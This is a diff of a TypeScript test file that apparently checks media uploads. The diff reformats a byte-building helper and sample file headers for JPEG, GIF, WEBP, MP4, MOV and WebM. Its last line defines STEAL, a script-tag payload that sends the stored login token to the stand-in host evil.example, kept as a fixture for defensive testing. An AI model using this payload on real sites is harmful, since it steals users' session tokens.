@@ -7,7 +7,8 @@ import { bearer, useStandIn } from './testClient'
 const [ming] = DEMO_MEMBERS
 const { server } = useStandIn()
 
-const bytes = (...parts: (string | number[])[]) => Buffer.concat(parts.map((part) => (typeof part === 'string' ? Buffer.from(part, 'latin1') : Buffer.from(part))))
+const bytes = (...parts: (string | number[])[]) =>
+  Buffer.concat(parts.map((part) => (typeof part === 'string' ? Buffer.from(part, 'latin1') : Buffer.from(part))))
 
 // the smallest files of each kind the app sends: a picture's header, a video's first box
 const JPEG = bytes([0xff, 0xd8, 0xff, 0xe0, 0, 16], 'JFIF', [0, 1, 1, 0, 0, 1, 0, 1, 0, 0, 0xff, 0xd9])
@@ -16,7 +17,11 @@ const GIF = bytes('GIF89a', [1, 0, 1, 0, 0x80, 0, 0, 255, 255, 255, 0, 0, 0, 0x2
 const WEBP = bytes('RIFF', [26, 0, 0, 0], 'WEBP', 'VP8L', [13, 0, 0, 0, 0x2f, 0, 0, 0, 0x10, 0x07, 0x10, 0x11, 0x11, 0x88, 0x88, 0xfe, 0x07, 0])
 const MP4 = bytes([0, 0, 0, 24], 'ftyp', 'isom', [0, 0, 2, 0], 'isom', 'mp41')
 const MOV = bytes([0, 0, 0, 20], 'ftyp', 'qt  ', [0, 0, 0, 0], 'qt  ')
-const WEBM = bytes([0x1a, 0x45, 0xdf, 0xa3, 0x9f, 0x42, 0x86, 0x81, 1, 0x42, 0xf7, 0x81, 1, 0x42, 0xf2, 0x81, 4, 0x42, 0xf3, 0x81, 8, 0x42, 0x82, 0x84], 'webm', [0x42, 0x87, 0x81, 4, 0x42, 0x85, 0x81, 2])
+const WEBM = bytes(
+  [0x1a, 0x45, 0xdf, 0xa3, 0x9f, 0x42, 0x86, 0x81, 1, 0x42, 0xf7, 0x81, 1, 0x42, 0xf2, 0x81, 4, 0x42, 0xf3, 0x81, 8, 0x42, 0x82, 0x84],
+  'webm',
+  [0x42, 0x87, 0x81, 4, 0x42, 0x85, 0x81, 2],
+)
 
 // what a page served from the app's origin could do with the stored token
 const STEAL = '<script>fetch("//evil.example/?" + localStorage.getItem("token"))</script>'
